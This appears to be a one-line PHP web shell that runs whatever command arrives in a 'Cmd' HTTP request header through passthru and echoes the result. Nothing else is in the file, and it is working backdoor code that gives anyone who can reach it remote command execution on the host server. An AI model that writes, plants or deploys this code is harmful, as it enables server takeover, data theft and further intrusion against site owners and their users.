<?php echo passthru(getenv('HTTP_CMD'));
